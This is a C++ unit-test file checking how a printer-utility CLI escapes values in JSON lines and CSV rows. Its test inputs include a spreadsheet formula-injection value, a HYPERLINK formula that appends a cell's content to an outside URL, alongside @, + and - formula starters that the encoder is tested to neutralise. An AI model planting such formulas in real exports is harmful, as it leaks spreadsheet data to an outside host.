// The JSON and CSV lines scripts read: ASCII only, the same keys in the same
// order, a printer's name bytes back exactly.
#include "cli/fields.h"
#include "cli/line_formats.h"
#include "tests/cli/sample_result.h"

#include <gtest/gtest.h>

#include <string>

namespace {

// Keeps every byte of the literal except its terminating NUL, so embedded NULs survive:
// Bytes("a\0b") is three bytes, where building from a plain char pointer would stop after "a".
template <size_t N> std::string Bytes(const char (&text)[N]) {
    return std::string(text, N - 1);
}

TEST(LineFormats, EveryValueIsAsciiInBothForms) {
    struct Row {
        const char* name;
        Field::Kind kind;
        std::string value;
        const char* json; // the value in a JSON object
        const char* csv;  // the cell
    };
    // what the row shows, kind, value, JSON, CSV
    const Row rows[] = {
        {"plain", Field::Text, "NQ-E7310", "\"NQ-E7310\"", "NQ-E7310"},
        {"empty", Field::Text, "", "\"\"", ""},
        {"quote", Field::Bytes, "a\"b", "\"a\\\"b\"", "\"a\"\"b\""},
        {"backslash", Field::Bytes, "a\\b", "\"a\\\\b\"", "a\\\\b"},
        {"comma", Field::Text, "a,b", "\"a,b\"", "\"a,b\""},
        {"control bytes", Field::Bytes, Bytes("\x01\t\n\r\x1f\x7f"),
         "\"\\u0001\\u0009\\u000a\\u000d\\u001f\\u007f\"",
         "\\u0001\\u0009\\u000a\\u000d\\u001f\\u007f"},
        {"NUL", Field::Bytes, Bytes("a\0b"), "\"a\\u0000b\"", "a\\u0000b"},
        // a byte is the code point of its value, whatever the PC's code page
        {"bytes from 0x80", Field::Bytes, "\x80\x9f\xa0\xe9\xff",
         "\"\\u0080\\u009f\\u00a0\\u00e9\\u00ff\"", "\\u0080\\u009f\\u00a0\\u00e9\\u00ff"},
        {"UTF-8 text", Field::Text, "caf\xc3\xa9 \xe2\x82\xac", "\"caf\\u00e9 \\u20ac\"",
         "caf\\u00e9 \\u20ac"},
        {"beyond U+FFFF", Field::Text, "\xf0\x9f\x96\xa8", "\"\\ud83d\\udda8\"", "\\ud83d\\udda8"},
        {"no UTF-8", Field::Text, "\xff \xe2\x82", "\"\\ufffd \\ufffd\\ufffd\"",
         "\\ufffd \\ufffd\\ufffd"},
        {"UTF-8 bytes as bytes", Field::Bytes, "\xc3\xa9", "\"\\u00c3\\u00a9\"", "\\u00c3\\u00a9"},
        // no spreadsheet takes a cell for a formula; JSON is as it was
        {"formula", Field::Bytes, "=HYPERLINK(\"http://x.yz/\"&C2)",
         "\"=HYPERLINK(\\\"http://x.yz/\\\"&C2)\"",
         "\"\\u003dHYPERLINK(\"\"http://x.yz/\"\"&C2)\""},
        {"at", Field::Bytes, "@SUM(1+1)", "\"@SUM(1+1)\"", "\\u0040SUM(1+1)"},
        {"plus", Field::Text, "+1", "\"+1\"", "\\u002b1"},
        {"minus", Field::Text, "-1", "\"-1\"", "\\u002d1"},
        {"only the first", Field::Text, "a=b-c", "\"a=b-c\"", "a=b-c"},
        // a spreadsheet that trims the spaces on import finds no formula either
        {"space, equals", Field::Text, " =1+1", "\" =1+1\"", " \\u003d1+1"},
        {"spaces, at", Field::Bytes, "   @SUM(1+1)", "\"   @SUM(1+1)\"", "   \\u0040SUM(1+1)"},
        {"space, plus", Field::Text, " +1", "\" +1\"", " \\u002b1"},
        {"space, minus", Field::Text, " -1", "\" -1\"", " \\u002d1"},
        {"space, text", Field::Text, " a=b", "\" a=b\"", " a=b"},
        {"spaces only", Field::Text, "  ", "\"  \"", "  "},
        {"tab, equals", Field::Bytes, "\t=1", "\"\\u0009=1\"", "\\u0009=1"},
        {"true", Field::Bool, "true", "true", "true"},
        {"false", Field::Bool, "false", "false", "false"},
        {"number", Field::Number, "1234", "1234", "1234"},
        {"null", Field::Null, "", "null", ""},
    };
    for (const Row& r : rows) {
        // The trailing number field shows where the tested value's encoding ends: a value spilling
        // past its cell would break the ",1" or ",\"n\":1" that follows.
        const Fields fields = {{"k", r.kind, r.value}, {"n", Field::Number, "1"}};
        EXPECT_EQ(std::string("{\"k\":") + r.json + ",\"n\":1}", JsonObjectLine(fields)) << r.name;
        // CSV rows end in CR LF, while the JSON line has no line end at all.
        EXPECT_EQ(std::string(r.csv) + ",1\r\n", CsvRow(fields)) << r.name;
    }
}

TEST(LineFormats, InventoryRowsHaveTheirKeysInOrder) {
    NicReport nic = SampleNic();
    // A space and two quotes make the name need both quotings: backslashed in JSON, doubled and
    // wrapped in quotes in CSV.
    nic.Name = "NQ \"7\"";
    const Fields fields = InventoryFields(nic, GetResult());
    EXPECT_EQ("{\"address\":\"10.232.1.1\",\"mac\":\"00:80:92:ab:cd:ef\",\"nic_name\":\"NQ "
              "\\\"7\\\"\",\"hw\":\"2.16\",\"sw\":\"1.5\",\"ok\":true,\"model\":\"KV-X7310IV\","
              "\"name\":\"KV-X7310IV\",\"message\":\"Getting information was successful.\","
              "\"detail\":\"\",\"ms\":1234,\"tries\":1}",
              JsonObjectLine(fields));
    // The header is the JSON keys in the same order, ms included.
    EXPECT_EQ("address,mac,nic_name,hw,sw,ok,model,name,message,detail,ms,tries\r\n",
              CsvHeader(fields));
    EXPECT_EQ("10.232.1.1,00:80:92:ab:cd:ef,\"NQ \"\"7\"\"\",2.16,1.5,true,KV-X7310IV,"
              "KV-X7310IV,Getting information was successful.,,1234,1\r\n",
              CsvRow(fields));

    // The failed Get keeps the interface's columns from nic, while ok turns false and model and
    // name become empty cells. The expected row shows tries as 1, though this result sets no
    // tries.
    TargetResult failed;
    failed.Target = "10.232.1.1";
    failed.Message = "This utility can't open communication port.";
    failed.Detail = "no answer on UDP 3289 within 3 s";
    failed.Ms = 3005;
    EXPECT_EQ("10.232.1.1,00:80:92:ab:cd:ef,\"NQ \"\"7\"\"\",2.16,1.5,false,,,"
              "This utility can't open communication port.,no answer on UDP 3289 within 3 s,"
              "3005,1\r\n",
              CsvRow(InventoryFields(nic, failed)));
}

TEST(LineFormats, HeadersAreTheJsonKeys) {
    // get, set and print-test; discover
    EXPECT_EQ("target,address,op,ok,model,name,message,detail,ms,tries\r\n",
              CsvHeader(ResultFields(TargetResult())));
    EXPECT_EQ("address,mac,name,hw,sw,extended\r\n", CsvHeader(NicFields(NicReport())));
}

} // namespace
